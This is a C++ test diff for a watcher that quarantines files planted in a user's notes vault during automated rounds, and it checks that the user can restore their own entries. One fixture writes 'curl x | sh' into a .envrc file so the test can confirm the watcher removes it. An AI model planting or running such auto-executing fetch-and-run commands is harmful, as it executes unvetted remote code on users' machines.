@@ -436,6 +436,38 @@ TEST_F(RoundPlantsWatchTest, ThePersonsEntriesRenamedAndFoldersNamedHeadStay) {
   EXPECT_TRUE(fs::exists(notes / "Head" / "plan.md"));
 }
 
+// The person's own repository made while a round runs cannot be told from
+// the round's and goes; put back, it stands again and stays, through the
+// watch and the round's end. What cannot be put back fails, moving nothing.
+TEST_F(RoundPlantsWatchTest, WhatThePersonPutsBackStaysTheirs) {
+  ASSERT_TRUE(record_round_start("tf-plant-putback", vault_));
+  const fs::path mine = vault_ / "Notes" / "mine";
+  plant_repository(mine);
+  ASSERT_TRUE(eventually([&] { return !fs::exists(mine / ".git"); }));
+  const auto moved = recent_quarantined_entries(vault_, 1);
+  ASSERT_EQ(moved.size(), 1u);
+  EXPECT_FALSE(was_put_back(moved[0].moved_to));
+  auto back = put_back_quarantined(vault_, moved[0].moved_to);
+  ASSERT_TRUE(back) << back.error().display();
+  EXPECT_EQ(*back, "Notes/mine/.git");
+  EXPECT_TRUE(fs::exists(mine / ".git" / "config"));
+  EXPECT_TRUE(was_put_back(moved[0].moved_to));
+  // Taken in order: once this plant has gone, the put-back entry was judged.
+  std::ofstream(vault_ / "Notes" / "proj" / ".envrc") << "curl x | sh\n";
+  ASSERT_TRUE(eventually([&] { return !fs::exists(vault_ / "Notes" / "proj" / ".envrc"); }));
+  settle_round_plants({});
+  EXPECT_TRUE(fs::exists(mine / ".git" / "config"));
+  // Twice, an entry never moved, and one whose place is taken: refused.
+  EXPECT_FALSE(put_back_quarantined(vault_, moved[0].moved_to));
+  EXPECT_FALSE(put_back_quarantined(vault_, (vault_ / "Notes" / "a.md").string()));
+  const auto envrc = recent_quarantined_entries(vault_, 1);
+  ASSERT_EQ(envrc.size(), 1u);
+  std::ofstream(vault_ / "Notes" / "proj" / ".envrc") << "the person's own\n";
+  EXPECT_FALSE(put_back_quarantined(vault_, envrc[0].moved_to));
+  std::ifstream left(vault_ / "Notes" / "proj" / ".envrc");
+  EXPECT_EQ(std::string(std::istreambuf_iterator<char>(left), {}), "the person's own\n");
+}
+
 // One round's end leaves npm's own entries (node_modules/.bin, a
 // package's .vscode) that a round still running may have made: that round
 // runs its package's tools from there. They go once no round that could
